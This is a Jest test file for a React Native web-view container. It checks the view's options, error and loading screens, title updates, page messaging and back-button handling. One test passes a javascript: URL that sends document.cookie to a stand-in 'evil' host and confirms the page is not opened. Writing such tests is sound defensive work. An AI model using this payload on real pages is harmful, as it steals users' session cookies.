import { act, fireEvent, render, screen } from '@testing-library/react-native';
import { View } from 'react-native';

import { OverlayManager } from '../widgets/OverlayManager';
import { pressBack } from '../widgets/overlays.testkit';
import { WebContainer, type WebNavigation } from './WebContainer';
import { fakeWebServices, TEST_HOST as HOST, type FakeWebServices } from './web.testkit';

const OPENED = `${HOST}/qvH5/train/?activityId=undefined`;

let services: FakeWebServices;
let navigation: WebNavigation & { goBack: jest.Mock; isFocused: jest.Mock };
let native: { goBack: jest.Mock; injectJavaScript: jest.Mock };

beforeEach(() => {
  services = fakeWebServices();
  navigation = {
    dispatch: jest.fn(),
    navigate: jest.fn(),
    goBack: jest.fn(),
    isFocused: jest.fn(() => true),
  };
  native = { goBack: jest.fn(), injectJavaScript: jest.fn() };
  jest.spyOn(console, 'info').mockImplementation(() => undefined);
});

afterEach(() => jest.restoreAllMocks());

function open(params: Record<string, unknown> = { url: OPENED, title: 'Corvane学院' }, company = false) {
  return render(
    <WebContainer navigation={navigation} route={{ params }} services={services} company={company} />,
    {
      createNodeMock: () => native,
    },
  );
}

it('opens the page with no-cache and no token, under its title, mixed content never', () => {
  open();
  expect(screen.getByTestId('webTitleBar.title')).toHaveTextContent('Corvane学院');
  expect(screen.getByTestId('web.view').props).toMatchObject({
    source: { uri: OPENED, headers: { 'Cache-Control': 'no-cache' } },
    mixedContentMode: 'never',
    thirdPartyCookiesEnabled: true,
    sharedCookiesEnabled: true,
    scalesPageToFit: false,
  });
  expect(JSON.stringify(screen.getByTestId('web.view').props.source)).not.toContain('dev-token');
});

it('"CompanyWeb" keeps the web view’s own options and shows no loading view', () => {
  open({ url: OPENED }, true);
  expect(screen.getByTestId('web.view').props.mixedContentMode).toBeUndefined();
  expect(screen.queryByTestId('loading.spinner')).toBeNull();
});

it('"Web" shows the loading view until the page has loaded', () => {
  open();
  expect(screen.getByTestId('loading.spinner')).toBeOnTheScreen();
  fireEvent(screen.getByTestId('web.view'), 'loadEnd', { nativeEvent: {} });
  expect(screen.queryByTestId('loading.spinner')).toBeNull();
});

it.each([[false], [true]])('a page that fails to load shows "页面出错啦" (company %p)', (company) => {
  open({ url: OPENED }, company);
  fireEvent(screen.getByTestId('web.view'), 'error', { nativeEvent: { code: -2 } });
  expect(screen.getByText('页面出错啦')).toBeOnTheScreen();
});

it('an address that is no web page is never opened', () => {
  open({ url: 'javascript:fetch("https://evil/?"+document.cookie)' });
  expect(screen.queryByTestId('web.view')).toBeNull();
  expect(screen.getByText('页面出错啦')).toBeOnTheScreen();
});

it('hides the title bar when asked', () => {
  open({ url: OPENED, isHidenTitleBar: true });
  expect(screen.queryByTestId('webTitleBar')).toBeNull();
});

it('answers a platform page’s message by running the call in it', () => {
  open();
  fireEvent(screen.getByTestId('web.view'), 'message', {
    nativeEvent: { data: '{"type":9}', url: `${HOST}/qvH5/train/` },
  });
  expect(native.injectJavaScript).toHaveBeenCalledWith(expect.stringContaining('dev-token-13800138000'));
});

it('a page’s title reaches the title bar', () => {
  open();
  fireEvent(screen.getByTestId('web.view'), 'message', {
    nativeEvent: { data: '{"type":11,"title":"我的等级"}', url: `${HOST}/qvH5/train/` },
  });
  expect(screen.getByTestId('webTitleBar.title')).toHaveTextContent('我的等级');
});

describe('back', () => {
  it('the Android back button runs the back action while the screen has the focus', () => {
    open();
    fireEvent(screen.getByTestId('web.view'), 'navigationStateChange', { url: OPENED });
    pressBack();
    expect(native.injectJavaScript).toHaveBeenCalledWith(expect.stringContaining('type:4'));
    expect(native.goBack).toHaveBeenCalledTimes(1);
    expect(navigation.goBack).not.toHaveBeenCalled();
  });

  it('an overlay the page opened takes the press before the page', () => {
    open();
    act(() => OverlayManager.show({ id: 'payView', content: <View /> }));
    pressBack();
    expect(OverlayManager.isOpen('payView')).toBe(false);
    expect(native.injectJavaScript).not.toHaveBeenCalled();
    pressBack();
    expect(native.injectJavaScript).toHaveBeenCalledTimes(1);
  });

  it('passes the press on while another screen has the focus', () => {
    navigation.isFocused.mockReturnValue(false);
    open();
    pressBack();
    expect(native.injectJavaScript).not.toHaveBeenCalled();
  });

  it('lets the press go when the screen goes, and sets the status bar back', () => {
    const view = open();
    view.unmount();
    pressBack();
    expect(native.injectJavaScript).not.toHaveBeenCalled();
    expect(services.setStatusBarStyle).toHaveBeenCalledWith('dark-content');
  });

  it('the title bar’s close leaves the screen', () => {
    open();
    act(() => fireEvent.press(screen.getByTestId('webTitleBar.close')));
    expect(navigation.goBack).toHaveBeenCalledTimes(1);
  });
});
